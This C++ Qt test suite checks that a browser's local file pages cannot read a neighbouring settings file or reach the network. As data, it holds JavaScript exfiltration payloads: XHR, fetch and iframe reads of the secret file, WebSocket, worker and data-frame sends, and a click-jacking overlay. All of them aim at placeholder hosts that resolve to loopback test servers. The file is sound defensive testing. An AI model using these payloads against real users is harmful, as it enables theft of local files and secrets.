#include "BrowserProfile.h"
#include "HealthCheck.h"
#include "HealthCheckPage.h"
#include "TestHttpServer.h"
#include "TestUtil.h"
#include "WebPage.h"

#include <QDir>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QWebEngineView>

#include <memory>

using namespace Qt::StringLiterals;

namespace {

const QByteArray Secret = "PRIVATE-KEY-7f3a";

// A shared page in a folder beside the settings file. `go()` runs `%1`, which writes its outcome into the
// title, or readies a link that covers the page for the next click.
const QString StealingPage = uR"(<!doctype html><html><body style="margin:0">
<a id="link" style="display:block;position:fixed;inset:0"></a>
<form id="form" method="post"><input name="s"></form>
<script>
const done = what => { document.title = what; };
const link = document.getElementById('link');
const form = document.getElementById('form');
link.onclick = e => { if (!window.armed) e.preventDefault(); };
addEventListener('message', e => done(e.data));
function go() { %1 }
</script></body></html>)"_s;

// Scripts that read the secret file and put what they read into the title.
const QString ReadSync = u"try { const x = new XMLHttpRequest(); x.open('GET', '../Tarvelo.ini', false); x.send();"
                         u" done('read ' + x.responseText); } catch (e) { done('failed'); }"_s;
const QString ReadAsync
    = u"const x = new XMLHttpRequest(); x.open('GET', '../Tarvelo.ini');"
      u"x.onload = () => done('read ' + x.responseText); x.onerror = () => done('failed'); x.send();"_s;
const QString ReadFetch = u"fetch('../Tarvelo.ini').then(r => r.text()).then(t => done('read ' + t),"
                          u" () => done('failed'));"_s;
const QString ReadFrame = u"const f = document.createElement('iframe'); f.src = '../Tarvelo.ini';"
                          u"f.onload = () => { try { done('read ' + f.contentDocument.body.textContent); }"
                          u" catch (e) { done('failed'); } }; document.body.append(f);"_s;
// A data: frame, which has no origin, covering the page: it runs `%1` and tells the page 'ready' when loaded.
const QString DataFrame = u"const f = document.createElement('iframe');"
                          u"f.style = 'position:fixed;inset:0;width:100%;height:100%;border:0';"
                          u"f.src = 'data:text/html,' + encodeURIComponent(%1"
                          u" + '<script>parent.postMessage(\"ready\", \"*\")</' + 'script>');"
                          u"document.body.append(f);"_s;

enum class Kind { Browser, Check };

} // namespace

// A page opened from a file, in the browser's profile and in the checks' own: it reads no file beside it
// and reaches nothing on the network by any way a page has, with or without the author's click. Requests
// are counted where they would arrive: a loopback HTTP server and, for WebSockets, a bare TCP server.
class TestLocalPageGuard final : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void initTestCase();
    void init();
    void cleanup();

    void readsNoOtherFile_data();
    void readsNoOtherFile();
    void reachesNothingRemote_data();
    void reachesNothingRemote();
    void authorStillGoesFromLocalPageToSite_data();
    void authorStillGoesFromLocalPageToSite();

private:
    void addKinds(const char *name, const QString &script, bool click = false);
    // Writes the stealing page with `script` and opens it in a new page of the given kind.
    bool openLocalPage(Kind kind, const QString &script);
    QString title() const { return m_page->title(); }
    int arrivals() const { return m_server.requestCount(u"/leak"_s) - m_httpBefore + m_wsArrivals; }

    QTemporaryDir m_dir;
    TestHttpServer m_server;
    QTcpServer m_wsServer;
    int m_wsArrivals = 0;
    int m_httpBefore = 0;
    std::unique_ptr<HealthCheck> m_check;
    std::unique_ptr<QWebEngineView> m_view;
    QWebEnginePage *m_page = nullptr;
};

void TestLocalPageGuard::initTestCase()
{
    QVERIFY(m_dir.isValid());
    QVERIFY(TestUtil::writeFile(m_dir.filePath(u"Tarvelo.ini"_s), "[BLOG]\nURL=" + Secret + "\n"));
    QVERIFY(QDir(m_dir.path()).mkdir(u"shared"_s));
    QVERIFY(m_server.listen());
    m_server.setPage(u"/leak"_s, "<!doctype html><title>arrived</title>");
    m_server.setPage(u"/site"_s, "<!doctype html><title>site</title>");
    QVERIFY(m_wsServer.listen(QHostAddress::LocalHost));
    connect(&m_wsServer, &QTcpServer::newConnection, this, [this] {
        while (QTcpSocket *socket = m_wsServer.nextPendingConnection()) {
            ++m_wsArrivals;
            socket->setParent(&m_wsServer);
        }
    });
    m_check = std::make_unique<HealthCheck>();
}

void TestLocalPageGuard::init()
{
    m_httpBefore = m_server.requestCount(u"/leak"_s);
    m_wsArrivals = 0;
}

void TestLocalPageGuard::cleanup()
{
    m_view.reset();
    m_page = nullptr;
}

void TestLocalPageGuard::addKinds(const char *name, const QString &script, bool click)
{
    QTest::addRow("browser: %s", name) << Kind::Browser << script << click;
    QTest::addRow("check: %s", name) << Kind::Check << script << click;
}

bool TestLocalPageGuard::openLocalPage(Kind kind, const QString &script)
{
    QString html = StealingPage.arg(script);
    html.replace(u"$REMOTE"_s, m_server.url(u"/leak"_s).toString());
    html.replace(u"$SOCKET"_s, u"ws://127.0.0.1:%1/leak"_s.arg(m_wsServer.serverPort()));
    const QString path = m_dir.filePath(u"shared/evil.html"_s);
    if (!TestUtil::writeFile(path, html.toUtf8()))
        return false;
    m_view = std::make_unique<QWebEngineView>();
    m_view->resize(400, 300);
    if (kind == Kind::Browser)
        m_page = new WebPage(sharedBrowserProfile(), m_view.get());
    else
        m_page = new HealthCheckPage(m_check->profile(), m_view.get());
    m_view->setPage(m_page);
    m_view->show();
    if (!QTest::qWaitForWindowExposed(m_view.get()))
        return false;
    return TestUtil::loadSync(m_page, QUrl::fromLocalFile(path));
}

void TestLocalPageGuard::readsNoOtherFile_data()
{
    QTest::addColumn<Kind>("kind");
    QTest::addColumn<QString>("script");
    QTest::addColumn<bool>("click");
    addKinds("synchronous XHR", ReadSync);
    addKinds("XHR", ReadAsync);
    addKinds("fetch", ReadFetch);
    addKinds("frame", ReadFrame);
}

void TestLocalPageGuard::readsNoOtherFile()
{
    QFETCH(Kind, kind);
    QFETCH(QString, script);
    QVERIFY(openLocalPage(kind, script));
    TestUtil::evaluateJavaScriptSync(m_page, u"go(); true"_s);
    QTRY_VERIFY_WITH_TIMEOUT(title() == u"failed"_s || title().startsWith(u"read"_s), 20000);
    QCOMPARE(title(), u"failed"_s);
}

void TestLocalPageGuard::reachesNothingRemote_data()
{
    QTest::addColumn<Kind>("kind");
    QTest::addColumn<QString>("script");
    QTest::addColumn<bool>("click");
    // The check's pages load no images at all.
    QTest::addRow("browser: image") << Kind::Browser
                                    << u"const i = new Image(); i.onload = i.onerror = () => done('tried');"
                                       u"i.src = '$REMOTE';"_s
                                    << false;
    addKinds("fetch", u"fetch('$REMOTE', {mode: 'no-cors'}).then(() => done('tried'), () => done('tried'));"_s);
    addKinds("XHR",
             u"const x = new XMLHttpRequest(); x.open('GET', '$REMOTE');"
             u"x.onloadend = () => done('tried'); x.send();"_s);
    addKinds("WebSocket", u"const w = new WebSocket('$SOCKET'); w.onopen = w.onerror = () => done('tried');"_s);
    addKinds("frame",
             u"const f = document.createElement('iframe'); f.onload = () => done('tried');"
             u"f.src = '$REMOTE'; document.body.append(f);"_s);
    addKinds("worker",
             u"try { const w = new Worker(URL.createObjectURL(new Blob(["
             u"\"fetch('$REMOTE').finally(() => postMessage('tried'))\"])));"
             u" w.onmessage = e => done(e.data); w.onerror = () => done('tried'); }"
             u" catch (e) { done('tried'); }"_s);
    addKinds("script navigation", u"location.href = '$REMOTE';"_s);
    addKinds("refresh",
             u"const m = document.createElement('meta'); m.httpEquiv = 'refresh';"
             u"m.content = '0;url=$REMOTE'; document.head.append(m);"_s);
    addKinds("link after a click", u"link.href = '$REMOTE'; window.armed = true;"_s, true);
    addKinds("form after a click",
             u"form.action = '$REMOTE'; link.onclick = e => { e.preventDefault(); form.submit(); };"_s, true);
    // The browser opens a new window's page in place; the check's pages open none.
    QTest::addRow("browser: new window after a click")
        << Kind::Browser << u"link.onclick = e => { e.preventDefault(); open('$REMOTE'); };"_s << true;
    addKinds("synchronous XHR and a WebSocket",
             ReadSync
                 + u"const w = new WebSocket('$SOCKET'); w.onopen = () => w.send(document.title);"
                   u"w.onerror = () => done('tried');"_s);
    // A frame of another origin than the page's own.
    addKinds("WebSocket from a data frame",
             DataFrame.arg(u"'<script>const w = new WebSocket(\"$SOCKET\");"
                           u" w.onopen = w.onerror = () => parent.postMessage(\"tried\", \"*\")</' + 'script>'"_s));
    addKinds("fetch from a data frame",
             DataFrame.arg(u"'<script>fetch(\"$REMOTE\", {mode: \"no-cors\"}).finally("
                           u"() => parent.postMessage(\"tried\", \"*\"))</' + 'script>'"_s));
    addKinds("link to the top from a data frame after a click",
             DataFrame.arg(u"'<a href=\"$REMOTE\" target=\"_top\" style=\"display:block;height:100vh\">x</a>'"_s),
             true);
    QTest::addRow("browser: new window from a data frame after a click")
        << Kind::Browser
        << DataFrame.arg(u"'<a href=\"$REMOTE\" target=\"_blank\" style=\"display:block;height:100vh\">x</a>'"_s)
        << true;
}

void TestLocalPageGuard::reachesNothingRemote()
{
    QFETCH(Kind, kind);
    QFETCH(QString, script);
    QFETCH(bool, click);
    QVERIFY(openLocalPage(kind, script));
    if (click) {
        // The link does nothing until go() readies it, so these clicks only make sure that input lands.
        QVERIFY(TestUtil::authorClicks(m_view->focusProxy(), m_page, QPoint(200, 150)));
    }
    QSignalSpy loads(m_page, &QWebEnginePage::loadFinished);
    TestUtil::evaluateJavaScriptSync(m_page, u"go(); true"_s);
    if (click) {
        if (script.contains(u"data:"_s))
            QTRY_COMPARE_WITH_TIMEOUT(title(), u"ready"_s, 20000);
        QTest::mouseClick(m_view->focusProxy(), Qt::LeftButton, {}, QPoint(200, 150));
    }
    // Either the page has seen its attempt fail, or a navigation has ended, or something arrived.
    QTRY_VERIFY_WITH_TIMEOUT(title() == u"tried"_s || !loads.isEmpty() || arrivals() > 0, 20000);
    QCOMPARE(arrivals(), 0);
}

void TestLocalPageGuard::authorStillGoesFromLocalPageToSite_data()
{
    QTest::addColumn<Kind>("kind");
    QTest::addColumn<QString>("script");
    QTest::addColumn<bool>("click");
    addKinds("a local page", QString());
}

// What the author opens while a local page is shown is the author's own load, not the page's.
void TestLocalPageGuard::authorStillGoesFromLocalPageToSite()
{
    QFETCH(Kind, kind);
    QFETCH(QString, script);
    QVERIFY(openLocalPage(kind, script));
    QVERIFY(TestUtil::loadSync(m_page, m_server.url(u"/site"_s)));
    QCOMPARE(title(), u"site"_s);
    QSignalSpy loads(m_page, &QWebEnginePage::loadFinished);
    m_page->triggerAction(QWebEnginePage::Back);
    QVERIFY(loads.wait(20000));
    QVERIFY(m_page->url().isLocalFile());
    m_page->triggerAction(QWebEnginePage::Forward);
    QVERIFY(loads.wait(20000));
    QCOMPARE(title(), u"site"_s);
}

TARVELO_TEST_MAIN(TestLocalPageGuard)
#include "TestLocalPageGuard.moc"
